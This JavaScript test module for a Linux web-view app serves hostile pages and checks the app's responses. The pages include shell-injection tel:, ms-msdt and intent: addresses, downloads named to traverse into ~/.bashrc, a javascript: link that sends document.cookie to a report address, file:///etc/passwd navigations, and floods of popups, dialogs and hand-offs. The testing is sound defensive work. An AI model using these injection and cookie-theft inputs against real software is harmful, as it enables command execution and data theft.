// @ts-check
// The hostile pages: each tries one thing a hostile or broken site does, and says what the app
// must make of it. Pages that try to run a command try `touch CANARY`, CANARY being a file of the
// test home that nothing else creates.
import { execFileSync } from 'node:child_process';
import { existsSync, readdirSync } from 'node:fs';
import { handOffBudget } from '../driver/app_figures.mjs';
import { floodScript, framesOnOneTap, handOffFloods, mailFloodAddress, telFloodAddress } from '../driver/hand_off_pages.mjs';
import { screenshot } from '../driver/linux_app.mjs';
import { answerPageDialog, pageDialogs } from '../driver/page_dialogs.mjs';
import { killWebProcesses } from '../driver/processes.mjs';
import { pause } from '../driver/waits.mjs';

/** @typedef {import('../driver/https_site.mjs').Site} Site */
/** @typedef {import('../driver/https_site.mjs').Route} Route */
/** @typedef {ReturnType<typeof import('../driver/linux_app.mjs').launchApp>} App */

/**
 * What a page's run gets: its own app, display and home.
 * @typedef {object} PageRun
 * @property {App} app
 * @property {string} id A name for this run, sent along in page addresses.
 * @property {string} display
 * @property {string} canary
 * @property {string} downloads The download folder.
 * @property {ReturnType<typeof import('../driver/xdg_handlers.mjs').registerHandlers>} handlers
 * @property {Site} site Also another site under the name localhost, whose certificate the view trusts too.
 * @property {string} mismatched An https address whose certificate is for another name.
 */

/**
 * @typedef {object} Outcome
 * @property {boolean} ok Whether it is the expected outcome.
 * @property {string} outcome What happened, in a few words.
 * @property {number} [grantsOutside] Device grants to something other than the site's https pages.
 * @property {{ withoutGesture?: number, fromOtherSitesFrame?: number, fromOneTap?: number }} [handOffs] Applications the page started beyond what a person's input let through.
 */

/**
 * @typedef {object} HostilePage
 * @property {string} name
 * @property {string} expected
 * @property {boolean} [microphone] Needs a (virtual) microphone, so device requests reach the app.
 * @property {(run: PageRun) => Promise<Outcome>} run
 */

const html = (/** @type {string} */ body) =>
  `<!doctype html><meta charset="utf-8"><meta name="viewport" content="width=device-width"><body style="margin:0">${body}</body>`;

/** A page made from its query: `make(query)` gives the HTML. @param {(query: URLSearchParams) => string} make @returns {Route} */
const dynamic = (make) => (req, res) => {
  const query = new URL(req.url ?? '/', 'https://site.invalid').searchParams;
  res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' });
  res.end(html(make(query)));
};

/** Asks for the microphone; the outcome goes to window.micResult, and to the parent from a frame. */
const askForMicrophone = `<script>
function done(result) { window.micResult = result; if (parent !== window) parent.postMessage(result, '*'); }
if (!navigator.mediaDevices) done({ name: 'no navigator.mediaDevices' });
else navigator.mediaDevices.getUserMedia({ audio: true }).then(
  (stream) => { stream.getTracks().forEach((track) => track.stop()); done({ name: 'granted' }); },
  (error) => done({ name: error.name }));
</script>`;

/** Addresses that would run `touch CANARY` if anything passed them to a shell. @param {string} canary */
const shellAddresses = (canary) => [
  `tel:+1;touch ${canary}`,
  `tel:$(touch ${canary})`,
  `tel:\`touch ${canary}\``,
  `tel:+1%0Atouch%20${canary}`,
  `tel:+1' ; touch '${canary}`,
  `tel:+1" && touch "${canary}`,
];
const unknownSchemeAddresses = (/** @type {string} */ canary) => [
  `x-nobody-handles-this:$(touch ${canary})`,
  `sh:touch ${canary}`,
  `shell:touch%20${canary}`,
  `vbscript:touch ${canary}`,
  `ms-msdt:/id PCWDiagnostic /param "$(touch ${canary})"`,
];

/**
 * The site's routes for the hostile pages; `runs` finds a run's app by its id.
 * @param {{ runs: Map<string, { app: App }> }} shared
 * @returns {Record<string, Route>}
 */
export function hostileRoutes({ runs }) {
  const big = Buffer.from(html(`<pre>${`${'0123456789abcdef'.repeat(8)}\n`.repeat((50 * 1024 * 1024) / 129)}</pre>`));
  return {
    '/': { body: html('<p>home</p>') },
    '/hostile/windows': {
      body: html(`<button id="b" style="width:100vw;height:100vh">open</button><script>
let opened = 0;
for (let i = 0; i < 1000; i++) if (window.open('/hostile/popup?n=' + i)) opened++;
window.withoutGesture = opened;
b.onclick = () => { for (let i = 0; i < 1000; i++) window.open('/hostile/popup?g=' + i, '_blank'); };
</script>`),
    },
    '/hostile/popup': { body: html('<p>popup</p>') },
    '/hostile/schemes': dynamic((query) => {
      const canary = query.get('canary') ?? '';
      const addresses = ['tel:+15550100', ...shellAddresses(canary), ...unknownSchemeAddresses(canary)];
      return `<p>storm</p>${addresses.map((a) => `<iframe src="${a.replace(/"/g, '&quot;')}" width="1" height="1"></iframe>`).join('')}
<script>
const addresses = ${JSON.stringify(addresses)};
let i = 0;
const timer = setInterval(() => {
  if (i >= 200) { clearInterval(timer); window.stormDone = true; return; }
  location.href = addresses[i % addresses.length];
  i++;
}, 10);
</script>`;
    }),
    // Goes to ?to=ADDRESS by script, right after loading.
    '/hostile/goto': dynamic((query) => `<p id="p">before</p><script>setTimeout(() => { location.href = ${JSON.stringify(query.get('to') ?? '')}; }, 50);</script>`),
    '/hostile/bashrc': {
      type: 'text/plain',
      body: 'touch CANARY\n',
      headers: { 'content-disposition': 'attachment; filename="../../.bashrc"' },
    },
    '/hostile/bashrc-encoded': {
      type: 'text/plain',
      body: 'touch CANARY\n',
      headers: { 'content-disposition': "attachment; filename*=UTF-8''..%2F..%2F.bashrc" },
    },
    // Headers and the start of a page, then nothing more, ever.
    '/hostile/forever': (_req, res) => {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' });
      res.write(html('<p>loading for ever'));
    },
    '/hostile/big': { body: big },
    // Kills its own web process as soon as it runs (the test's site does it for the page).
    '/hostile/crash': dynamic((query) => `<p>crashing</p><script>navigator.sendBeacon('/hostile/crash-now?run=' + ${JSON.stringify(query.get('run') ?? '')});</script>`),
    '/hostile/crash-now': (req, res) => {
      const id = new URL(req.url ?? '/', 'https://site.invalid').searchParams.get('run') ?? '';
      const app = runs.get(id)?.app;
      if (app?.child.pid !== undefined) killWebProcesses(app.child.pid);
      res.writeHead(204).end();
    },
    '/hostile/dialogs': {
      body: html(`<p>dialogs</p><script>
setTimeout(() => {
  let alerts = 0, confirmed = 0, prompted = 0, waited = 0;
  // A dialog the page had to wait for was shown to the person (who answers about 300 ms after it
  // shows); the others were answered at once, in well under that even on a busy machine.
  const timed = (ask) => { const start = Date.now(); const answer = ask(); if (Date.now() - start > 250) waited++; return answer; };
  for (let i = 0; i < 1000; i++) { timed(() => alert('alert ' + i)); alerts++; }
  for (let i = 0; i < 1000; i++) if (timed(() => confirm('confirm ' + i))) confirmed++;
  for (let i = 0; i < 1000; i++) if (timed(() => prompt('prompt ' + i, 'x')) !== null) prompted++;
  window.dialogResult = { alerts, confirmed, prompted, waited };
}, 100);
</script>`),
    },
    // Five alerts (or print dialogs), then a reload, in a loop; the loads are counted in the tab.
    '/hostile/dialogs-and-reload': dynamic((query) => `<p>again</p><script>
sessionStorage.setItem('loads', String(Number(sessionStorage.getItem('loads') || 0) + 1));
onload = () => setTimeout(() => { for (let i = 0; i < 5; i++) ${query.get('dialog') === 'print' ? 'print()' : "alert('again ' + i)"}; location.reload(); }, 0);
</script>`),
    '/hostile/frame': dynamic((query) => `<p>embeds another site</p><script>addEventListener('message', (event) => { window.micResult = event.data; });</script>
<iframe src="${query.get('src') ?? ''}"></iframe>`),
    '/hostile/ask-mic': { body: html(`<p>asks for the microphone</p>${askForMicrophone}`) },
    // Sets ?scheme= addresses by script every 50 ms, 200 times (10 s); then tells its parent, or itself.
    '/hostile/hand-off-flood': dynamic((query) => `<p>flood</p>${floodScript({
      address: query.get('scheme') === 'mailto' ? mailFloodAddress : telFloodAddress,
      tries: floodTries,
      done: "window.floodDone = true; if (parent !== window) parent.postMessage('flood done', '*')",
    })}`),
    '/hostile/thirty-frames': { body: html(framesOnOneTap(30)) },
    // New windows to addresses no host may load, from a frame of another site (?src=) and from the
    // page itself: each 100 px tall, from the top, so a click at 50, 150, … lands on each in turn.
    '/hostile/new-windows': dynamic((query) => `<iframe src="${(query.get('src') ?? '').replace(/"/g, '&quot;')}" style="border:0;display:block;width:100%;height:300px"></iframe>
<script>document.cookie = 'secret=site-only; path=/';</script>${newWindowOpeners(query.get('report') ?? '')}`),
    '/hostile/new-windows-frame': dynamic((query) => newWindowOpeners(query.get('report') ?? '')),
    '/hostile/framed-flood': dynamic((query) => `<p>embeds another site</p><script>addEventListener('message', (event) => { if (event.data === 'flood done') window.floodDone = true; });</script>
<iframe src="${(query.get('src') ?? '').replace(/"/g, '&quot;')}"></iframe>`),
  };
}

/** Brand-red pixels in the 50 × 50 box at the screen's centre: the progress ring. @param {string} display */
function ringPixels(display) {
  const shot = screenshot(display);
  let count = 0;
  for (let y = shot.height / 2 - 25; y < shot.height / 2 + 25; y++) {
    for (let x = shot.width / 2 - 25; x < shot.width / 2 + 25; x++) {
      const [r, g, b] = shot.pixel(x, y);
      if (Math.abs(r - 0xc9) < 40 && g < 0x60 && b < 0x70 && r > 0x90) count++;
    }
  }
  return count;
}

/** Visible windows whose names match `name`, by id. @param {string} display @param {string} name */
function windowsNamed(display, name) {
  try {
    return String(execFileSync('xdotool', ['search', '--onlyvisible', '--name', name], { env: { ...process.env, DISPLAY: display } })).split('\n').filter(Boolean);
  } catch {
    return []; // xdotool exits 1 when it finds none
  }
}

/** Visible top-level windows on the display. @param {string} display */
function visibleWindows(display) {
  try {
    const out = execFileSync('xdotool', ['search', '--onlyvisible', '--maxdepth', '1', '--name', ''], { env: { ...process.env, DISPLAY: display } });
    return String(out).trim().split('\n').filter((line) => line !== '').length;
  } catch {
    return 0; // xdotool exits 1 when it finds none
  }
}

/**
 * Moves the pointer to the window's centre (the keys go where it is: there is no window manager),
 * then presses a key or clicks. Without --sync, which waits for ever when the pointer is there already.
 * @param {string} display @param {string[]} action e.g. ['key', 'Return'] or ['click', '1']
 */
function atCentre(display, action) {
  execFileSync('xdotool', ['mousemove', '240', '430', ...action], { env: { ...process.env, DISPLAY: display } });
}

/** Shows `url` and waits until it has loaded. @param {App} app @param {string} url */
async function open(app, url, timeoutMs = 15_000) {
  const from = app.events.length;
  go(app, url);
  // The engine may write the address's escapes its own way.
  const wanted = decodeURIComponent(url);
  return app.waitFor((e) => e.event === 'load-stop' && decodeURIComponent(String(e.url)) === wanted, { from, timeoutMs });
}

/** Starts showing `url` from the page, as the page's own navigation. @param {App} app @param {string} url */
function go(app, url) {
  // Not awaited: the page that runs it may be gone before it answers.
  void app.eval(`setTimeout(() => { location.href = ${JSON.stringify(url)}; }, 0); true`).catch(() => {});
}

/** Polls a page script until it gives something other than null. @param {App} app @param {string} script */
async function pageValue(app, script, timeoutMs = 10_000) {
  const deadline = Date.now() + timeoutMs;
  while (Date.now() < deadline) {
    const value = await Promise.race([app.eval(script).catch(() => null), pause(1000).then(() => null)]);
    if (value !== null && value !== undefined) return value;
    await pause(100);
  }
  return null;
}

/** Tries of the hand-off floods, 50 ms apart. */
const floodTries = 200;
export { handOffBudget };

/**
 * A javascript:, a file: and a data: new window, one link or button each, 100 px tall. Were any
 * to run or load in the site's page, it would send the page's cookie (or its own word) to `report`.
 * @param {string} report
 */
function newWindowOpeners(report) {
  const box = 'display:block;box-sizing:border-box;width:100%;height:100px;margin:0;font:20px sans-serif';
  const steal = `void(new Image().src='${report}?stolen='+encodeURIComponent(document.cookie))`;
  const data = `data:text/html,<script>new Image().src='${report}?data=loaded'</script><p>looks like the site</p>`;
  return `<a target="_blank" href="javascript:${steal}" style="${box}">javascript</a>
<button style="${box}" onclick="window.open('file:///etc/passwd')">file</button>
<a target="_blank" href="${data.replace(/"/g, '&quot;')}" style="${box}">data</a>`;
}

/**
 * Waits until a flood page is done and the app has answered every navigation it asked about
 * since `from`; then the launches its answers started have had time to be recorded.
 * @param {App} app @param {number} from
 */
async function floodAnswered(app, from) {
  await pageValue(app, 'window.floodDone ? true : null', 30_000);
  const count = (/** @type {string[]} */ ...names) => app.events.slice(from).filter((e) => names.includes(e.event)).length;
  await app.waitFor(() => count('navigation-answered', 'navigation-failed') >= count('navigation-asked'), { from, timeoutMs: 10_000 });
  await pause(1000);
  return app.events.slice(from).filter((e) => e.event === 'navigation-answered');
}

/** @param {unknown} text */
const clip = (text) => String(text).slice(0, 60);

/** @type {HostilePage[]} */
export const hostilePages = [
  {
    name: "javascript:, file: and data: new windows, tapped in a frame of another site and in the site's page",
    expected: "none runs or loads; the site's page and its cookie stay with the site",
    async run({ app, site, display }) {
      const report = site.url('/report', 'localhost');
      const frame = `${site.url('/hostile/new-windows-frame', 'localhost')}?report=${encodeURIComponent(report)}`;
      const page = `${site.url('/hostile/new-windows')}?src=${encodeURIComponent(frame)}&report=${encodeURIComponent(report)}`;
      await open(app, page);
      await pause(500);
      const from = site.reports.length;
      /** @type {string[]} */
      const left = [];
      for (const [y, what] of /** @type {const} */ ([[50, 'frame javascript:'], [150, 'frame file:'], [250, 'frame data:'], [350, 'page javascript:'], [450, 'page file:'], [550, 'page data:']])) {
        execFileSync('xdotool', ['mousemove', '240', String(y), 'sleep', '0.05', 'click', '1'], { env: { ...process.env, DISPLAY: display } });
        await pause(1200);
        const uri = decodeURIComponent(String(await app.uri()));
        if (uri !== decodeURIComponent(page)) {
          left.push(`${what} went to ${clip(uri)}`);
          await open(app, page);
        }
      }
      const got = site.reports.slice(from).filter((r) => 'stolen' in r.query || 'data' in r.query);
      return {
        ok: left.length === 0 && got.length === 0 && app.running,
        outcome: left.length === 0 && got.length === 0 ? "six taps, the site's page stayed, nothing reported" : `${left.join('; ')}; ${got.length} reports (${got.map((r) => clip(JSON.stringify(r.query))).join(', ')})`,
      };
    },
  },
  {
    name: handOffFloods.thirtyFramesOnOneTap.what,
    expected: `the dialler started at most ${handOffFloods.thirtyFramesOnOneTap.most(handOffBudget)} times (the tap's own, then the budget), the page stays`,
    async run({ app, site, display, handlers }) {
      const page = site.url('/hostile/thirty-frames');
      await open(app, page);
      const from = app.events.length;
      execFileSync('xdotool', ['mousemove', '240', '40', 'sleep', '0.05', 'click', '1'], { env: { ...process.env, DISPLAY: display } });
      await pageValue(app, 'window.framesAdded === 30 ? true : null');
      const count = (/** @type {string[]} */ ...names) => app.events.slice(from).filter((e) => names.includes(e.event)).length;
      await app.waitFor(() => count('navigation-asked') > 0 && count('navigation-answered', 'navigation-failed') >= count('navigation-asked'), { from, timeoutMs: 15_000 });
      await pause(1500);
      const dialled = handlers.launches().filter((l) => l.handler === 'tel').length;
      const stays = decodeURIComponent(String(await app.uri())) === decodeURIComponent(page);
      return {
        ok: dialled <= handOffFloods.thirtyFramesOnOneTap.most(handOffBudget) && count('navigation-asked') > 0 && stays && app.running,
        outcome: `${count('navigation-asked')} frames asked about, the dialler started ${dialled} times; the page ${stays ? 'stays' : 'was left'}`,
        handOffs: { fromOneTap: dialled },
      };
    },
  },
  {
    name: `${handOffFloods.pageTelFlood.what} every 50 ms for 10 s`,
    expected: `the dialler started at most ${handOffFloods.pageTelFlood.most(handOffBudget)} times, the page stays, app alive`,
    async run({ app, site, handlers }) {
      const page = `${site.url('/hostile/hand-off-flood')}?scheme=tel`;
      await open(app, page);
      const from = app.events.length;
      const answers = await floodAnswered(app, from);
      const dialled = handlers.launches().filter((l) => l.handler === 'tel').length;
      const stays = decodeURIComponent(String(await app.uri())) === decodeURIComponent(page);
      return {
        ok: dialled <= handOffFloods.pageTelFlood.most(handOffBudget) && answers.length > 0 && stays && app.running,
        outcome: `${answers.length} addresses asked about, the dialler started ${dialled} times; the page ${stays ? 'stays' : 'was left'}`,
        handOffs: { withoutGesture: dialled },
      };
    },
  },
  {
    name: `${handOffFloods.otherSiteFrameMailFlood.what} every 50 ms for 10 s`,
    expected: 'the mail application never started, the page stays, app alive',
    async run({ app, site, handlers }) {
      const frame = `${site.url('/hostile/hand-off-flood', 'localhost')}?scheme=mailto`;
      const page = `${site.url('/hostile/framed-flood')}?src=${encodeURIComponent(frame)}`;
      await open(app, page);
      const from = app.events.length;
      const answers = await floodAnswered(app, from);
      const mailed = handlers.launches().filter((l) => l.handler === 'mailto').length;
      const stays = decodeURIComponent(String(await app.uri())) === decodeURIComponent(page);
      return {
        ok: mailed <= handOffFloods.otherSiteFrameMailFlood.most(handOffBudget) && answers.length > 0 && stays && app.running,
        outcome: `${answers.length} addresses asked about, the mail application started ${mailed} times; the page ${stays ? 'stays' : 'was left'}`,
        handOffs: { fromOtherSitesFrame: mailed },
      };
    },
  },
  {
    name: 'a thousand window.open calls',
    expected: 'no new window, app alive',
    async run({ app, site, display }) {
      await open(app, site.url('/hostile/windows'));
      const withoutGesture = await app.eval('window.withoutGesture');
      const windowsBefore = visibleWindows(display);
      const from = app.events.length;
      atCentre(display, ['click', '1']);
      await app.waitFor((e) => e.event === 'load-stop' && String(e.url).includes('/hostile/popup'), { from });
      await pause(1000);
      const windows = visibleWindows(display);
      const shows = String(await app.uri());
      return {
        ok: withoutGesture === 0 && windows === windowsBefore && app.running,
        outcome: `${withoutGesture} opened without a gesture; with one, the view itself went to ${shows.replace(/^.*\/hostile/, '/hostile')}; ${windows - windowsBefore} new windows`,
      };
    },
  },
  {
    name: 'a storm of tel: and unknown-scheme navigations',
    expected: 'app alive; only the tel: handler runs, with the address as one argument',
    async run({ app, site, canary, handlers }) {
      await open(app, `${site.url('/hostile/schemes')}?canary=${encodeURIComponent(canary)}`);
      await pageValue(app, 'window.stormDone ? true : null', 15_000);
      await pause(2000);
      const launches = handlers.launches();
      const wrong = launches.filter((l) => l.handler !== 'tel' || l.args.length !== 1 || !/^tel:/.test(l.args[0] ?? ''));
      const alive = app.running && (await app.eval('1')) === 1;
      return {
        ok: alive && wrong.length === 0 && launches.length > 0 && !existsSync(canary),
        outcome: `${launches.length} tel: launches, ${wrong.length} with other arguments; app ${alive ? 'alive' : 'gone'}`,
      };
    },
  },
  {
    name: 'top-level file:, data: and javascript: navigations from a web page',
    expected: 'file: refused by the engine; data: refused; javascript: runs in the page only',
    async run({ app, site }) {
      /** @type {string[]} */
      const seen = [];
      let ok = true;
      for (const [to, wanted] of /** @type {const} */ ([
        ['file:///etc/passwd', 'stays'],
        ['data:text/html,<p>a page made of data</p>', 'stays'],
        ["javascript:document.getElementById('p').textContent='script ran'", 'ran'],
      ])) {
        const page = `${site.url('/hostile/goto')}?to=${encodeURIComponent(to)}`;
        await open(app, page);
        await pause(1500);
        const uri = String(await app.uri());
        const text = String(await app.eval('document.body ? document.body.innerText : ""'));
        const stays = decodeURIComponent(uri) === decodeURIComponent(page);
        const result = !stays ? `went to ${clip(uri)}` : text.includes('script ran') ? 'ran' : 'stays';
        seen.push(`${to.split(':')[0]}: ${result === 'stays' ? 'refused' : result === 'ran' ? 'ran in the page' : result}`);
        if (result !== wanted) ok = false;
      }
      return { ok: ok && app.running, outcome: seen.join('; ') };
    },
  },
  {
    name: 'an intent: address',
    expected: 'no handler: left to the view, load error, no engine error page, app alive',
    async run({ app, site, canary }) {
      const to = `intent://scan/#Intent;scheme=x-nobody;S.cmd=touch%20${encodeURIComponent(canary)};end`;
      const from = app.events.length;
      await open(app, `${site.url('/hostile/goto')}?to=${encodeURIComponent(to)}`);
      const failure = await app.waitFor((e) => e.event === 'load-error' && String(e.url).startsWith('intent:'), { from, timeoutMs: 10_000 }).catch(() => undefined);
      await pause(500);
      const text = String(await app.eval('document.body ? document.body.innerText : ""'));
      const errorPage = /intent|scheme|error/i.test(text);
      return {
        ok: failure !== undefined && !errorPage && app.running && !existsSync(canary),
        outcome: failure === undefined ? 'no load error' : `load error ${/** @type {{ type: string }} */ (failure.error).type}; ${errorPage ? 'an error page' : 'no error page'}`,
      };
    },
  },
  {
    name: 'a download named "../../.bashrc"',
    expected: 'saved inside the download folder, under a plain name',
    async run({ app, site, downloads }) {
      /** @type {string[]} */
      let saved = [];
      for (const [n, path] of ['/hostile/bashrc', '/hostile/bashrc-encoded'].entries()) {
        await open(app, `${site.url('/hostile/goto')}?to=${encodeURIComponent(path)}`);
        // Until the download has ended: while it runs, the engine writes to temporary files of its own.
        const inProgress = (/** @type {string} */ name) => name.startsWith('.goutputstream-') || name.endsWith('.wkdownload');
        const deadline = Date.now() + 10_000;
        while (Date.now() < deadline && (saved.length <= n || saved.some(inProgress))) {
          await pause(100);
          saved = existsSync(downloads) ? readdirSync(downloads).sort() : [];
        }
      }
      return {
        ok: JSON.stringify(saved) === JSON.stringify(['bashrc', 'bashrc (1)']) && app.running,
        outcome: `saved as ${saved.map((name) => `Downloads/${name}`).join(', ') || 'nothing'}`,
      };
    },
  },
  {
    name: 'a page that never finishes loading',
    expected: 'app alive, the ring stays',
    async run({ app, site, display }) {
      const from = app.events.length;
      go(app, site.url('/hostile/forever'));
      await app.waitFor((e) => e.event === 'progress' && Number(e.percent) > 0, { from });
      await pause(5000);
      const ring = ringPixels(display);
      const stopped = app.events.slice(from).some((e) => e.event === 'load-stop');
      const answers = (await pageValue(app, '1', 5000)) === 1;
      return { ok: ring > 50 && !stopped && answers && app.running, outcome: `after 5 s: ${stopped ? 'stopped' : 'still loading'}, ring ${ring > 50 ? 'shown' : 'gone'}, page ${answers ? 'answers' : 'silent'}` };
    },
  },
  {
    name: 'a page of 50 MB',
    expected: 'app alive, the page loads',
    async run({ app, site }) {
      const started = Date.now();
      await open(app, site.url('/hostile/big'), 90_000);
      const length = Number(await app.eval('document.body.innerText.length'));
      return { ok: app.running && length > 40_000_000, outcome: `loaded in ${((Date.now() - started) / 1000).toFixed(1)} s, ${(length / 1e6).toFixed(0)} M characters of text` };
    },
  },
  {
    name: 'a page that kills its own web process',
    expected: 'reloaded once, then a neutral page; no loop, app alive',
    async run({ app, site, id }) {
      const page = `${site.url('/hostile/crash')}?run=${id}`;
      const since = Date.now();
      go(app, page);
      await pause(8000);
      const loads = site.requests.filter((r) => r.time >= since && r.url === new URL(page).pathname + new URL(page).search).length;
      const text = String(await pageValue(app, 'document.body ? document.body.innerText : null', 5000));
      const notice = text.includes('stopped working');
      return { ok: loads === 2 && notice && app.running, outcome: `loaded ${loads} times in 8 s, then ${notice ? 'the neutral page' : clip(text)}` };
    },
  },
  {
    name: 'alert, confirm and prompt in loops of 1000',
    expected: 'a few dialogs shown, the rest answered at once; app responsive and closable',
    async run({ app, site, display }) {
      await open(app, site.url('/hostile/dialogs'));
      /** @typedef {{ alerts: number, confirmed: number, prompted: number, waited: number }} DialogResult */
      /** @type {DialogResult | null} */
      let result = null;
      // The person dismisses what is shown, with Return, about 300 ms after it shows, until the
      // page has got through.
      const seen = new Set();
      for (const deadline = Date.now() + 30_000; Date.now() < deadline && result === null; ) {
        const dialog = pageDialogs(display).find((id) => !seen.has(id));
        if (dialog !== undefined) {
          seen.add(dialog);
          await pause(300);
          answerPageDialog(display, dialog, 'Return');
        }
        result = /** @type {DialogResult | null} */ (await Promise.race([app.eval('window.dialogResult ?? null').catch(() => null), pause(300).then(() => null)]));
      }
      const answers = (await pageValue(app, '1 + 1', 3000)) === 2;
      await Promise.race([app.send({ cmd: 'quit' }).catch(() => null), pause(3000)]);
      const closed = await Promise.race([app.exited.then(() => true), pause(5000).then(() => false)]);
      return {
        ok: result !== null && result.alerts === 1000 && result.confirmed === 0 && result.prompted === 0 && result.waited <= 5 && answers && closed,
        outcome: result === null
          ? 'the page never got through'
          : `${result.waited} of 3000 dialogs shown (dismissed with Return), the rest answered at once (${result.confirmed} confirms true, ${result.prompted} prompts with text); ${answers ? 'answers' : 'silent'}, ${closed ? 'closed on request' : 'did not close'}`,
      };
    },
  },
  ...[
    { dialog: 'alert', title: ' says$', key: 'Return' },
    { dialog: 'print', title: '^Print$', key: 'Escape' },
  ].map(({ dialog, title, key }) => ({
    name: `five ${dialog === 'print' ? 'print dialogs' : 'alerts'} and a reload, in a loop, for 20 s`,
    expected: 'a few dialogs shown over all the loads, then none; app responsive',
    /** @param {PageRun} run */
    async run({ app, site, display }) {
      await open(app, `${site.url('/hostile/dialogs-and-reload')}?dialog=${dialog}`);
      // The person answers what is shown about 300 ms after it shows, for 20 s.
      const seen = new Set();
      for (const end = Date.now() + 20_000; Date.now() < end; await pause(100)) {
        const shown = windowsNamed(display, title).find((id) => !seen.has(id));
        if (shown === undefined) continue;
        seen.add(shown);
        await pause(300);
        answerPageDialog(display, shown, key);
      }
      const loads = Number(await pageValue(app, "sessionStorage.getItem('loads')", 5000));
      const answers = (await pageValue(app, '1 + 1', 3000)) === 2;
      return {
        ok: seen.size <= 5 && loads > 20 && answers && app.running,
        outcome: `${seen.size} ${dialog === 'print' ? 'print dialogs' : 'alerts'} shown in 20 s over ${loads} loads; ${answers ? 'answers' : 'silent'}`,
      };
    },
  })),
  {
    name: 'a frame of another site asking for the microphone',
    expected: 'blocked, no grant',
    microphone: true,
    async run({ app, site }) {
      const from = app.events.length;
      await open(app, `${site.url('/hostile/frame')}?src=${encodeURIComponent(site.url('/hostile/ask-mic', 'localhost'))}`);
      const result = /** @type {{ name: string } | null} */ (await pageValue(app, 'window.micResult ?? null'));
      const grants = app.events.slice(from).filter((e) => e.event === 'permission-answered' && /** @type {{ action: string }} */ (e.answer).action === 'GRANT');
      const granted = result?.name === 'granted' ? 1 : 0;
      return {
        ok: result !== null && granted === 0 && grants.length === 0,
        outcome: `the frame got ${result?.name ?? 'no answer'}; ${grants.length} grants by the app`,
        grantsOutside: Math.max(granted, grants.length),
      };
    },
  },
  {
    name: "an http page of the site's host asking for the microphone",
    expected: 'denied by the app',
    microphone: true,
    async run({ app, site }) {
      const from = app.events.length;
      await open(app, site.httpUrl('/hostile/ask-mic'));
      const result = /** @type {{ name: string } | null} */ (await pageValue(app, 'window.micResult ?? null'));
      const answers = app.events.slice(from).filter((e) => e.event === 'permission-answered');
      const actions = answers.map((e) => /** @type {{ action: string }} */ (e.answer).action);
      const granted = result?.name === 'granted' || actions.includes('GRANT') ? 1 : 0;
      return {
        ok: result !== null && granted === 0 && actions.length > 0 && actions.every((a) => a === 'DENY'),
        outcome: `the page got ${result?.name ?? 'no answer'}; the app answered ${actions.join(', ') || 'nothing'}`,
        grantsOutside: granted,
      };
    },
  },
  {
    name: 'a TLS certificate that does not match',
    expected: 'load error, no engine error page, app alive',
    async run({ app, mismatched }) {
      const from = app.events.length;
      go(app, mismatched);
      const failure = await app.waitFor((e) => e.event === 'load-error' && e.url === mismatched, { from, timeoutMs: 10_000 }).catch(() => undefined);
      await pause(500);
      const text = String(await app.eval('document.body ? document.body.innerText : ""'));
      const errorPage = /certificate|tls|error|fail/i.test(text);
      return {
        ok: failure !== undefined && !errorPage && app.running,
        outcome: failure === undefined ? 'no load error' : `load error (${clip(/** @type {{ description: string }} */ (failure.error).description)}); ${errorPage ? 'an error page' : 'no error page'}`,
      };
    },
  },
];
